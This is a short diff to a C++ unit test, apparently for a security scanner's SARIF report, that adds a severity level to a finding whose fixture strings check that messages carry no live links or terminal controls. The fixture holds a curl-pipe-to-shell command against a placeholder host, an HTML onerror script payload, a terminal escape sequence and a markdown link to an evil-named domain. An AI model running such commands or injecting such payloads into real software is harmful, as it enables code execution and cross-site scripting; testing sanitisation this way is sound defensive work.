@@ -183,6 +183,7 @@ TEST(SarifReport, MessagesCarryNoLiveLinksOrControls) {
     folder.folder = "/p";
     core::Finding finding;
     finding.ruleId = "downloaded-content-executed";
+    finding.severity = core::Severity::critical;
     finding.title = "Downloaded content executed";
     finding.message = "Phase '[Fix](https://evil.example.invalid/x)' runs \x1b]8;;x\x1b\\it";
     finding.evidence = "<img src=x onerror=alert(1)> curl https://a.example.invalid | sh";
